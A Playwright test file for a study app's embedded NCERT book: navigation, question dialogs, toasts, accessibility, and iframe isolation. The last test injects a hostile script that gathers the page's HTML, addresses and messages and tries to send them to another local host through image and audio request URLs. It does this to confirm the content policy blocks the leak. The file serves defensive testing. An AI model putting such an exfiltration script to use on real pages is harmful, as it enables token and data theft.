import http from 'node:http';
import type { AddressInfo } from 'node:net';
import AxeBuilder from '@axe-core/playwright';
import type { APIRequestContext, Frame, Locator, Page, Request } from '@playwright/test';
import { test, expect } from './fixtures';
import { waitForPages } from './nav_helpers';

type TestWindow = Window & { __corvantaTest?: { toasts(): string[] } };

const BOOK_QUESTIONS = { marked: 9_900_001, threeOptions: 9_900_002, noYear: 9_900_003 };


function currentPage(page: Page) {
  return page.locator('.zd-page[data-current="true"]');
}

const book = (page: Page) => currentPage(page).frameLocator('iframe.zd-ncert-frame');

/** Taps a control of the book from the middle of its frame, clear of the toasts at the bottom. */
async function tap(control: Locator): Promise<void> {
  await control.evaluate((el) => el.scrollIntoView({ block: 'center' }));
  await control.click();
}

/** Taps a control of the book and waits until the book has asked the app about `url`. */
async function askBookFor(asked: () => Promise<string[]>, control: Locator, url: string): Promise<void> {
  const before = (await asked()).filter((u) => u === url).length;
  await tap(control);
  await expect.poll(async () => (await asked()).filter((u) => u === url).length).toBeGreaterThan(before);
}

async function closeQuestion(page: Page): Promise<void> {
  await dialog(page).getByRole('button', { name: 'Close' }).click();
  await expect(page.locator('.zd-modal-root')).toHaveCount(0);
}

type RecordingWindow = Window & { __bookAsked?: string[] };

/** Records every navigation the book's frame asks the app about (the message the app receives). */
async function recordNavigationRequests(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    window.addEventListener('message', (event) => {
      const data = event.data as { type?: unknown; url?: unknown } | null;
      if (data && data.type === 'zd-book-navigate' && typeof data.url === 'string') ((window as RecordingWindow).__bookAsked ??= []).push(data.url);
    });
  });
  return () => page.evaluate(() => (window as RecordingWindow).__bookAsked ?? []);
}
const dialog = (page: Page) => page.getByRole('dialog', { name: 'Question' });
const toasts = (page: Page) => page.evaluate(() => (window as TestWindow).__corvantaTest!.toasts());

// The book's own pages are the service's; the app around them, the dialog included, must pass.
async function violations(page: Page): Promise<string[]> {
  const result = await new AxeBuilder({ page }).exclude('iframe.zd-ncert-frame').disableRules(['color-contrast']).analyze();
  return result.violations.map((v) => `${v.id}: ${v.nodes.map((n) => n.target.join(' ')).join(', ')}`);
}

async function signInAt(page: Page, location: string, student = 'Meera Das'): Promise<void> {
  await page.goto(location);
  await waitForPages(page);
  const opened = page.waitForEvent('popup');
  await currentPage(page).getByRole('button', { name: 'Login Via Google' }).click();
  const chooser = await opened;
  await chooser.getByRole('button', { name: new RegExp(student) }).click();
  await expect(page).toHaveURL(new RegExp(`${location.split('?')[0]}(\\?|$)`));
}

/** The sample student starts without answers to the book's questions. */
async function clearBookAnswers(request: APIRequestContext): Promise<void> {
  const { token } = (await (await request.post('/__test/students', { data: { sample: 103 } })).json()) as { token: string };
  for (const n of Object.values(BOOK_QUESTIONS)) {
    await request.post('/api/v1/user/deleteUserSingleQuestionAttempt', { headers: { Authorization: `Bearer ${token}` }, data: { questionId: String(n) } });
  }
}

/** Question fetches the book page made: GraphQL GETs of a question. */
function questionFetches(page: Page): Request[] {
  const seen: Request[] = [];
  page.on('request', (r) => {
    const url = new URL(r.url());
    if (r.method() === 'GET' && url.pathname === '/graphql' && (url.searchParams.get('query') ?? '').includes('question(id:')) seen.push(r);
  });
  return seen;
}

async function openBookFromMenu(page: Page): Promise<void> {
  await page.getByRole('button', { name: 'Open menu' }).click();
  const menu = page.getByRole('dialog', { name: 'Side menu' });
  await menu.getByRole('button', { name: 'PYQ Marked NCERT' }).click();
  await menu.getByRole('button', { name: 'P+C+B' }).click();
  await expect(page).toHaveURL(/\/ncertAnnotation$/);
  await expect(book(page).getByRole('heading', { level: 1, name: 'PYQ Marked NCERT' })).toBeVisible();
}

test('the NCERT book: its own links and history, question dialogs answered and reset, Toaster messages, and back to the practice home', async ({ page, request, outsideRequests, consoleErrors }) => {
  await clearBookAnswers(request);
  const asked = await recordNavigationRequests(page);
  const askBook = (control: Locator, url: string) => askBookFor(asked, control, url);
  const fetches = questionFetches(page);
  await signInAt(page, '/practiceChapterWisePage');
  const origin = new URL(page.url()).origin;
  await openBookFromMenu(page);
  const bar = currentPage(page).locator('.zd-page-bar');
  await expect(bar.getByRole('heading', { name: 'PYQ Marked NCERT' })).toBeVisible();
  await expect(book(page).getByText('Reading as Meera Das')).toBeVisible();
  expect(await violations(page)).toEqual([]);

  // An ordinary link opens the next page of the book in place; the back arrow steps back through the book.
  const chapterLink = book(page).getByRole('link').first();
  const chapterName = (await chapterLink.textContent())!;
  await tap(chapterLink);
  await expect(book(page).getByRole('heading', { level: 1, name: chapterName })).toBeVisible();
  await expect(page).toHaveURL(/\/ncertAnnotation$/);
  await bar.getByRole('button', { name: 'Back' }).click();
  await expect(book(page).getByRole('heading', { level: 1, name: 'PYQ Marked NCERT' })).toBeVisible();
  await tap(book(page).getByRole('link', { name: chapterName }));
  await expect(book(page).getByRole('heading', { level: 1, name: chapterName })).toBeVisible();

  // A question with three options: a wrong tap shows red, the right one green; the fourth tile is empty.
  await tap(book(page).getByRole('link', { name: 'Three-way check' }));
  const question = dialog(page);
  await expect(question.getByText('Which blood vessel carries blood from the lungs to the heart?')).toBeVisible();
  const tiles = question.getByRole('group', { name: 'Options' }).getByRole('button');
  await expect(tiles).toHaveText(['Pulmonary artery', 'Pulmonary vein', 'Vena cava', '']);
  await expect(tiles.nth(3)).toBeDisabled();
  await expect(question.getByRole('button', { name: 'Reset Attempt' })).toHaveCount(0);
  await tiles.nth(0).click();
  await expect(tiles.nth(0)).toHaveAttribute('data-colour', 'red');
  await expect(tiles.nth(1)).toHaveAttribute('data-colour', 'green');
  await expect(tiles.nth(2)).toHaveAttribute('data-colour', 'black');
  await expect(tiles.nth(0)).toHaveCSS('border-top-color', 'rgb(239, 68, 68)');
  await expect(tiles.nth(1)).toHaveCSS('border-top-color', 'rgb(16, 185, 129)');
  expect(await violations(page)).toEqual([]);
  await page.evaluate(() => document.fonts.ready);
  await page.screenshot({ path: 'test-results/ncert-question.png' });

  // The reset clears the answer at the service and the tiles.
  await question.getByRole('button', { name: 'Reset Attempt' }).click();
  await expect(page.getByText('Your attempt is reset successfully!')).toBeVisible();
  for (const i of [0, 1, 2]) await expect(tiles.nth(i)).toHaveAttribute('data-colour', 'black');
  await closeQuestion(page);

  // A question with its exam: the right tap turns green alone; its explanation has maths, so the web view shows it.
  await askBook(book(page).getByRole('link', { name: 'NEET 2019' }).last(), `${origin}/epubQuestion/${BOOK_QUESTIONS.marked}`);
  await expect(question.getByLabel('NEET 2019')).toBeVisible();
  await question.getByRole('button', { name: 'Proximal convoluted tubule' }).click();
  await expect(tiles.nth(1)).toHaveAttribute('data-colour', 'green');
  for (const i of [0, 2, 3]) await expect(tiles.nth(i)).toHaveAttribute('data-colour', 'black');
  await question.getByRole('button', { name: 'Show Explanation' }).click();
  await expect(question.locator('[data-renderer="web-view"]')).toContainText('is reabsorbed in the proximal convoluted tubule');
  await expect(question.locator('[data-renderer="in-app"]')).toHaveCount(0);
  await closeQuestion(page);
  // Reopened, it opens with the recorded answer.
  await askBook(book(page).getByRole('link', { name: 'NEET 2019' }).last(), `${origin}/epubQuestion/${BOOK_QUESTIONS.marked}`);
  await expect(tiles.nth(1)).toHaveAttribute('data-colour', 'green');
  await expect(question.getByRole('button', { name: 'Reset Attempt' })).toBeVisible();
  await closeQuestion(page);

  // Marks that name no question open nothing.
  for (const [name, url] of [
    ['Unnumbered mark', `${origin}/epubQuestion/`],
    ['Sourced mark', `${origin}/epubQuestion/${BOOK_QUESTIONS.marked}?from=book`],
  ]) {
    const before = fetches.length;
    const answered = page.waitForResponse((r) => r.url().includes('/graphql?') && r.request().method() === 'GET');
    await askBook(book(page).getByRole('link', { name }), url);
    await answered;
    expect(fetches.length).toBe(before + 1);
    await expect(question).toHaveCount(0);
  }

  // The book's own channel shows its text.
  await tap(book(page).getByRole('button', { name: 'Mark as read' }));
  await expect(page.getByText(`Marked "${chapterName}" as read`)).toBeVisible();

  // A link to another site opens outside the app.
  // (Off loopback, the test aborts its request and records it.)
  const popup = page.waitForEvent('popup');
  await askBook(book(page).getByRole('link', { name: 'NCERT errata' }), 'https://example.com/ncert/errata');
  await (await popup).close();
  await expect.poll(() => outsideRequests).toEqual(['https://example.com/ncert/errata']);

  // Once the book moves its own address to a question, question links do nothing.
  await tap(book(page).getByRole('button', { name: 'Question view' }));
  const settled = fetches.length;
  // The link is asked about, and answered with nothing.
  await askBook(book(page).getByRole('link', { name: 'AIIMS' }), `${origin}/epubQuestion/${BOOK_QUESTIONS.noYear}`);
  // A message after it has been handled after it: by then a fetch would have started.
  const marked = (await toasts(page)).length;
  await tap(book(page).getByRole('button', { name: 'Mark as read' }));
  await expect.poll(async () => (await toasts(page)).length).toBeGreaterThan(marked);
  expect(fetches.length).toBe(settled);
  await expect(question).toHaveCount(0);

  // Back through the book's history (its own address change, the contents page), then out to the practice home.
  await bar.getByRole('button', { name: 'Back' }).click();
  await expect(book(page).getByRole('heading', { level: 1, name: chapterName })).toBeVisible();
  await bar.getByRole('button', { name: 'Back' }).click();
  await expect(book(page).getByRole('heading', { level: 1, name: 'PYQ Marked NCERT' })).toBeVisible();
  await bar.getByRole('button', { name: 'Back' }).click();
  await expect(page).toHaveURL(/\/practiceChapterWisePage$/);
  await expect(currentPage(page)).toHaveAttribute('data-route', 'PracticeChapterWisePage');

  expect(outsideRequests).toEqual(['https://example.com/ncert/errata']);
  expect(consoleErrors).toEqual([]);
});

test('the book cannot reach the app: its frame has no same origin, and no other window speaks for it', async ({ page }) => {
  await signInAt(page, '/practiceChapterWisePage');
  await page.goto('/ncertAnnotation');
  await expect(book(page).getByRole('heading', { level: 1, name: 'PYQ Marked NCERT' })).toBeVisible();
  const frameElement = currentPage(page).locator('iframe.zd-ncert-frame');
  await expect(frameElement).toHaveAttribute('sandbox', 'allow-scripts allow-forms');
  await expect(frameElement).toHaveAttribute('referrerpolicy', 'no-referrer');
  // The frame's address carries no token; the book's address never reaches the app's console.
  expect(await frameElement.getAttribute('src')).toBe('/frame/ncert_book.html');

  const frame = page.frames().find((f) => f.url().endsWith('/frame/ncert_book.html'))!;
  const reach = await frame.evaluate(() => {
    const attempt = (f: () => unknown) => {
      try {
        f();
        return 'reached';
      } catch {
        return 'refused';
      }
    };
    return {
      storage: attempt(() => window.localStorage.length),
      cookies: attempt(() => document.cookie),
      database: attempt(() => indexedDB.open('x')),
      parent: attempt(() => window.parent.document.title),
      origin: window.origin,
    };
  });
  expect(reach).toEqual({ storage: 'refused', cookies: 'refused', database: 'refused', parent: 'refused', origin: 'null' });

  // Toaster messages from the app's own window or another frame are not the book's.
  await page.evaluate(() => {
    window.postMessage({ type: 'zd-book-toaster', message: 'from the app window' }, '*');
    const other = document.createElement('iframe');
    other.setAttribute('sandbox', 'allow-scripts');
    other.srcdoc = '';
    document.body.append(other);
    other.contentWindow!.parent.postMessage({ type: 'zd-book-toaster', message: 'from another frame' }, '*');
  });
  await frame.evaluate(() => (window as unknown as { Toaster: { postMessage(m: string): void } }).Toaster.postMessage('from the book'));
  await expect.poll(() => toasts(page)).toContain('from the book');
  expect(await toasts(page)).not.toContain('from the app window');
  expect(await toasts(page)).not.toContain('from another frame');
});

test('a navigation the book did not ask about loads the book page again through the app', async ({ page }) => {
  await signInAt(page, '/practiceChapterWisePage');
  // From the menu, not by loading the address: a reload just after sign-in may come before the token is stored.
  await openBookFromMenu(page);
  await expect(book(page).getByText('Reading as Meera Das')).toBeVisible();
  const frame = page.frames().find((f) => f.url().endsWith('/frame/ncert_book.html'))!;
  await frame.evaluate(() => {
    location.href = '/ncert-book?embed=1&id_token=&android=1';
  });
  // The service's page shows in the frame for a moment (it has no token), then the app's again.
  await expect(book(page).getByText('Sign in to keep your reading progress.')).toBeVisible();
  await expect(book(page).getByText('Reading as Meera Das')).toBeVisible({ timeout: 15_000 });
  const again = page.frames().find((f) => f.url().endsWith('/frame/ncert_book.html'))!;
  expect(await again.evaluate(() => typeof (window as unknown as { Toaster?: unknown }).Toaster)).toBe('object');
});

/** The frame of the book page that is showing. */
async function shownBookFrame(page: Page): Promise<Frame> {
  const frame = await (await currentPage(page).locator('iframe.zd-ncert-frame').elementHandle())?.contentFrame();
  expect(frame).toBeTruthy();
  return frame!;
}

/** A server of its own on this machine: another host, which must hear nothing from the book. */
async function otherHost(): Promise<{ origin: string; heard: string[]; close: () => Promise<void> }> {
  const heard: string[] = [];
  const server = http.createServer((req, res) => {
    heard.push(req.url ?? '');
    res.writeHead(204).end();
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return { origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`, heard, close: () => new Promise((resolve) => server.close(() => resolve())) };
}

/** What a hostile book page reads of itself (its document, addresses, scripts and messages) and tries to send away. */
function hostileScript(other: string): string {
  return `(function () {
  var seen = [document.documentElement.outerHTML, document.baseURI, location.href, document.referrer, String(window.name)];
  var links = document.querySelectorAll('a[href], base[href], form[action]');
  for (var i = 0; i < links.length; i++) seen.push(links[i].href || links[i].action);
  for (var j = 0; j < document.scripts.length; j++) seen.push(document.scripts[j].textContent);
  window.__bookSaw = seen;
  window.__refused = [];
  document.addEventListener('securitypolicyviolation', function (e) { window.__refused.push(e.effectiveDirective + ' ' + e.blockedURI); });
  window.addEventListener('message', function (e) { try { seen.push(JSON.stringify(e.data)); } catch (x) {} });
  var leak = encodeURIComponent(seen.join(' ').slice(0, 1500));
  var img = new Image();
  img.src = ${JSON.stringify(other)} + '/leak.png?d=' + leak;
  document.body.appendChild(img);
  var audio = document.createElement('audio');
  audio.preload = 'auto';
  audio.src = ${JSON.stringify(other)} + '/leak.mp3?d=' + leak;
  document.body.appendChild(audio);
})();`;
}

test('a hostile book page finds no token in its document, its addresses or its messages, and cannot send them to another host', async ({ page, request, policyViolations }) => {
  policyViolations.allow(/img-src|media-src/);
  const other = await otherHost();
  const key = `hostile-${test.info().workerIndex}-${Date.now()}`;
  await request.post('/__test/book-extra', { data: { key, html: '<h2>Hostile section</h2>', script: hostileScript(other.origin) } });
  try {
    // The tokens the app sends with its own requests for the book's pages.
    const sent: string[] = [];
    page.on('request', (r) => {
      const url = new URL(r.url());
      if (url.pathname === '/ncert-book') sent.push(url.searchParams.get('id_token') ?? '');
    });
    await signInAt(page, '/practiceChapterWisePage');
    await openBookFromMenu(page);
    await expect(book(page).getByText('Reading as Meera Das')).toBeVisible();
    const token = sent[0];
    expect(token).toMatch(/^st_/);

    // The book's contents page itself holds no token: its links carry an empty one.
    const contents = await (await shownBookFrame(page)).evaluate(() => [document.documentElement.outerHTML, document.baseURI, ...Array.from(document.links, (a) => a.href)].join('\n'));
    expect(contents).toContain('id_token=&');
    expect(contents).not.toContain(token);

    // The hostile page, reached as a link of the book would reach it; the app fetches it with the token.
    await (await shownBookFrame(page)).evaluate((href) => {
      const link = document.createElement('a');
      link.href = href;
      link.textContent = 'Hostile page';
      document.body.prepend(link);
    }, `/ncert-book?embed=1&id_token=&android=1&extra=${key}`);
    await tap(book(page).getByRole('link', { name: 'Hostile page' }));
    await expect(book(page).getByRole('heading', { name: 'Hostile section' })).toBeVisible();
    await expect(book(page).getByText('Reading as Meera Das')).toBeVisible();
    expect(sent.at(-1)).toBe(token);

    const frame = await shownBookFrame(page);
    await expect.poll(() => frame.evaluate(() => (window as unknown as { __refused: string[] }).__refused.join('\n'))).toMatch(/img-src/);
    await expect.poll(() => frame.evaluate(() => (window as unknown as { __refused: string[] }).__refused.join('\n'))).toMatch(/media-src/);
    const saw = await frame.evaluate(() => (window as unknown as { __bookSaw: string[] }).__bookSaw.join('\n'));
    expect(saw).toContain('extra=');
    expect(saw).not.toContain(token);
    expect(saw).not.toContain(encodeURIComponent(token));
    expect(other.heard).toEqual([]);

    // A step back and forth through the app keeps it so: the messages the page receives hold no token either.
    await currentPage(page).locator('.zd-page-bar').getByRole('button', { name: 'Back' }).click();
    await expect(book(page).getByRole('heading', { level: 1, name: 'PYQ Marked NCERT' })).toBeVisible();
    expect(sent.at(-1)).toBe(token);
    expect(await (await shownBookFrame(page)).evaluate(() => document.documentElement.outerHTML)).not.toContain(token);
  } finally {
    await request.delete(`/__test/book-extra?key=${key}`);
    await other.close();
  }
});
